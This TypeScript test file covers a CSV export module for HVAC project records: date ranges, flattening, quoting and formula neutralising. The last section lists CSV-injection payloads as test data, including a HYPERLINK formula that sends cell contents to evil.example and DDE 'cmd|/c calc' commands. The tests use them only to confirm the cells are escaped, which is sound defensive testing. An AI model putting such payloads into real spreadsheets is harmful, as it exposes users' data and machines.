import { describe, expect, it } from 'vitest';
import Papa from 'papaparse';
import { passingDesignHeatingEquipment } from '../scenarios/design-heating-equipment.fixture';
import { CsvRowWriter, columnTitle, csvRecord, csvField, flattenProject, flattenProjects, formatProjects, genHeader, inDateRange, rangeInstant, toCsv } from './csv-export';

const local = (...parts: [number, number, number, number?, number?, number?, number?]) => new Date(...parts).getTime();

describe('date range', () => {
  it.each([
    ['3/7/16', 'start', local(2016, 2, 7)],
    ['3/7/16', 'end', local(2016, 2, 7, 23, 59, 59, 999)],
    ['12/31/99', 'start', local(2099, 11, 31)],
    ['1/1/2016', 'start', local(2016, 0, 1)],
    ['02/29/16', 'start', local(2016, 1, 29)],
    ['2/30/16', 'start', undefined],
    ['2/29/17', 'start', undefined],
    ['13/1/16', 'start', undefined],
    ['0/1/16', 'start', undefined],
    ['1/1/216', 'start', undefined],
    ['1-1-16', 'start', undefined],
    ['', 'start', undefined],
  ] as const)('%s as the %s of a range gives %s', (text, edge, instant) => {
    expect(rangeInstant(text, edge)).toBe(instant);
  });

  const midnight = local(2016, 2, 7);
  const projects = [
    { id: 'at-midnight', createdOn: new Date(midnight).toISOString() },
    { id: 'ms-later', createdOn: new Date(midnight + 1).toISOString() },
    { id: 'millis-form', createdOn: String(midnight + 3_600_000) },
    { id: 'local-iso', createdOn: '2016-03-08T23:59:59.999' },
    { id: 'day-after', createdOn: new Date(local(2016, 2, 9)).toISOString() },
    { id: 'not-a-date', createdOn: 'yesterday' },
  ];
  const ids = (list: Array<{ id: string }>) => list.map((project) => project.id);

  it.each([
    ['both dates', '3/7/16', '3/8/16', ['ms-later', 'millis-form']],
    ['a four-digit year', '3/7/2016', '3/8/2016', ['ms-later', 'millis-form']],
    ['only a start date', '3/7/16', '', ids(projects)],
    ['only an end date', undefined, '3/8/16', ids(projects)],
    ['an invalid end date', '3/7/16', '2/30/16', ids(projects)],
    ['no dates', undefined, undefined, ids(projects)],
  ])('with %s keeps the projects strictly inside the range', (_, start, end, kept) => {
    expect(ids(inDateRange(projects, start, end))).toEqual(kept);
  });

  it('keeps the end day up to its last millisecond, exclusive', () => {
    const lastMs = local(2016, 2, 8, 23, 59, 59, 999);
    const edge = [{ id: 'before', createdOn: String(lastMs - 1) }, { id: 'last', createdOn: String(lastMs) }];
    expect(ids(inDateRange(edge, '3/7/16', '3/8/16'))).toEqual(['before']);
  });
});

describe('flattening and titles', () => {
  const record = {
    draftProjectID: '1450000000000' + '7',
    createdOn: '2015-12-19T10:00:00Z',
    contractorUser: { contractorUserID: 7 },
    status: null,
    draft: {
      tessalyID: '12',
      address: '1 Elm St',
      design: {
        heatingEquipment: passingDesignHeatingEquipment,
        systemConfig: [{ equipmentTypeDesc: 'Furnace' }, { equipmentTypeDesc: 'Air Conditioner' }],
        tags: ['a', null, 'c'],
      },
    },
  };

  it('walks members in code-unit order with list positions from 1, skipping null', () => {
    const flat = flattenProject(record);
    expect(flat.get('draft-design-heatingEquipment-1-AFUE')).toBe('95');
    expect(flat.get('draft-design-heatingEquipment-2-heatSourceType-heatSourceDesc')).toBe('N/A');
    expect(flat.get('draft-design-systemConfig-2-equipmentTypeDesc')).toBe('Air Conditioner');
    expect(flat.get('contractorUser-contractorUserID')).toBe(7);
    expect([...flat.keys()].filter((key) => key.includes('tags'))).toEqual(['draft-design-tags-1', 'draft-design-tags-3']);
    expect(flat.has('status')).toBe(false);
    const top = [...flat.keys()].filter((key) => !key.includes('-'));
    expect(top).toEqual(['createdOn', 'draftProjectID']);
  });

  it.each([
    ['draft-design-heatingEquipment-1-AFUE', 'Design Heating Equipment 1  A F U E'],
    ['createdOn', 'Created On'],
    ['draftProjectID', 'Draft Project I D'],
    ['draft-tessalyID', 'Tessaly I D'],
    ['contractorUser-contractorUserID', 'Contractor User Contractor User I D'],
    ['draft-design-heatingEquipment-1-heatSourceType-heatSourceDesc', 'Design Heating Equipment 1 Heat Source Type Heat Source Desc'],
    ['draft-design-draft-x', 'Design Draft X'],
  ])('titles %s as "%s"', (key, title) => {
    expect(columnTitle(key)).toBe(title);
  });

  it('orders columns as text, so the tenth accessory comes before the second', () => {
    const accessories = Array.from({ length: 12 }, (_, i) => ({ accessoryDesc: `Accessory ${i + 1}` }));
    const { headerProperties } = genHeader([flattenProject({ draft: { design: { accessories } } })]);
    expect(headerProperties.slice(0, 4)).toEqual([
      'draft-design-accessories-1-accessoryDesc',
      'draft-design-accessories-10-accessoryDesc',
      'draft-design-accessories-11-accessoryDesc',
      'draft-design-accessories-12-accessoryDesc',
    ]);
    expect(headerProperties[4]).toBe('draft-design-accessories-2-accessoryDesc');
  });

  it('takes the union of every project\'s keys, and no columns for no project', () => {
    const header = genHeader([flattenProject({ b: 1, a: { z: true } }), flattenProject({ c: 'x', B: 2 })]);
    expect(header).toEqual({ headerProperties: ['B', 'a-z', 'b', 'c'], headerTitles: [' B', 'A Z', 'B', 'C'] });
    expect(genHeader([])).toEqual({ headerProperties: [], headerTitles: [] });
  });
});

describe('rows and the file', () => {
  const projects = [
    { createdOn: '2016-03-07T12:00:00', a: 'one, two', b: true, c: 0, d: 2.5e-7, e: '' },
    { createdOn: '2016-03-07T13:00:00', a: 'say "hi"', b: false, f: 'line\nbreak', g: 1234.5, h: Number.NaN },
  ];

  it('empties absent, false, zero, NaN and empty values, in column order', () => {
    const flat = flattenProjects(projects);
    const { headerProperties } = genHeader(flat);
    expect(headerProperties).toEqual(['a', 'b', 'c', 'createdOn', 'd', 'e', 'f', 'g', 'h']);
    expect(formatProjects(flat, headerProperties)).toEqual([
      ['one, two', true, '', '2016-03-07T12:00:00', 2.5e-7, '', '', '', ''],
      ['say "hi"', '', '', '2016-03-07T13:00:00', '', '', 'line\nbreak', 1234.5, ''],
    ]);
  });

  it('writes CR LF after every record, TRUE, numbers, and encloses fields with a comma, a break or a quotation mark', () => {
    const flat = flattenProjects(projects);
    const { headerProperties, headerTitles } = genHeader(flat);
    const text = toCsv(headerTitles, formatProjects(flat, headerProperties));
    expect(text).toBe(
      'A,B,C,Created On,D,E,F,G,H\r\n' +
        '"one, two",TRUE,,2016-03-07T12:00:00,2.5e-7,,,,\r\n' +
        '"say ""hi""",,,2016-03-07T13:00:00,,,"line\nbreak",1234.5,\r\n',
    );
    // A standard reader gets every value back.
    const read = Papa.parse<string[]>(text, { newline: '\r\n', skipEmptyLines: true }).data;
    expect(read[2]).toEqual(['say "hi"', '', '', '2016-03-07T13:00:00', '', '', 'line\nbreak', '1234.5', '']);
    expect(read[1][0]).toBe('one, two');
  });

  it('writes rows straight from records as the flat records\' rows are written', () => {
    const records = [
      ...projects,
      // A key that two members give ("b-c" and b.c): the value last in code-unit order wins.
      { 'b-c': 'top', b: { c: 'nested', d: [1, 'x,y', null, false] }, list: Array.from({ length: 12 }, (_, i) => ({ n: i ? `n${i}` : '' })) },
      { 'b-c': '', b: { c: 'only nested' }, extra: 'not a column' },
      {},
    ];
    const { headerProperties } = genHeader(flattenProjects(records.slice(0, 3)));
    const writer = new CsvRowWriter(headerProperties);
    for (const record of records) expect(writer.row(record)).toBe(csvRecord(formatProjects([flattenProject(record)], headerProperties)[0]));
  });

  it('encloses a carriage return, and writes one CR LF when nothing is exported', () => {
    expect(toCsv(['x'], [['a\rb']])).toBe('x\r\n"a\rb"\r\n');
    const none = flattenProjects(projects, '1/1/20', '1/2/20');
    const { headerProperties, headerTitles } = genHeader(none);
    expect(toCsv(headerTitles, formatProjects(none, headerProperties))).toBe('\r\n');
  });
});

describe('formula neutralising', () => {
  // [cell as stored, cell as a spreadsheet must read it back]
  const cases: Array<[string, string | number, string]> = [
    ['a hyperlink formula', '=HYPERLINK("http://evil.example/?"&A1,"Click")', `'=HYPERLINK("http://evil.example/?"&A1,"Click")`],
    ['a plus command', "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"],
    ['an at function', '@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['a tab before =', '\t=1+1', "'\t=1+1"],
    ['a carriage return before =', '\r=1+1', "'\r=1+1"],
    ['a minus formula', '-1+cmd|x', "'-1+cmd|x"],
    ['a minus before a name', '-A1', "'-A1"],
    ['a minus before a blank', '- 3', "'- 3"],
    ['a company name made by the accounts command', '=cmd|"/c calc"!A1 Heating', `'=cmd|"/c calc"!A1 Heating`],
    ['a negative reading as typed', '-14', '-14'],
    ['a negative decimal', '-0.5', '-0.5'],
    ['a negative with a thousands separator', '-1,200', '-1,200'],
    ['a negative in exponent form', '-2e-7', '-2e-7'],
    ['a lone minus', '-', '-'],
    ['a negative number value', -14, '-14'],
    ['an inner equals sign', 'a=b', 'a=b'],
    ['an address with a quotation mark', '12 "Elm" St, =x', '12 "Elm" St, =x'],
    ['a leading blank', ' =1', ' =1'],
    ['a leading single quotation mark', "'=1", "'=1"],
  ];

  it.each(cases)('%s: both writers write what a CSV reader reads back as the neutral cell', (_case, stored, readBack) => {
    const record = { draft: { value: stored, other: 'plain' } };
    const { headerProperties, headerTitles } = genHeader([flattenProject(record)]);
    const fromRows = toCsv(headerTitles, formatProjects([flattenProject(record)], headerProperties));
    const fromRecords = csvRecord(headerTitles) + new CsvRowWriter(headerProperties).row(record);
    expect(fromRecords).toBe(fromRows);
    const parsed = Papa.parse<string[]>(fromRows, { newline: '\r\n', skipEmptyLines: true });
    expect(parsed.errors).toEqual([]);
    expect(parsed.data).toEqual([
      ['Other', 'Value'],
      ['plain', readBack],
    ]);
  });

  it('leaves every cell that cannot be a formula byte for byte', () => {
    for (const text of ['Denver', '1200 Larimer Street', '12.5', '-14', 'TRUE', 'Ünïcödé 🔥', 'a+b', 'x@y.example', '(=)']) expect(csvField(text)).toBe(text);
    expect(csvField(-14)).toBe('-14');
    expect(csvField(2.5e-7)).toBe('2.5e-7');
  });

  it('neutralises a column title made from a member name', () => {
    expect(csvRecord(['=Evil', 'Fine'])).toBe("'=Evil,Fine\r\n");
  });
});
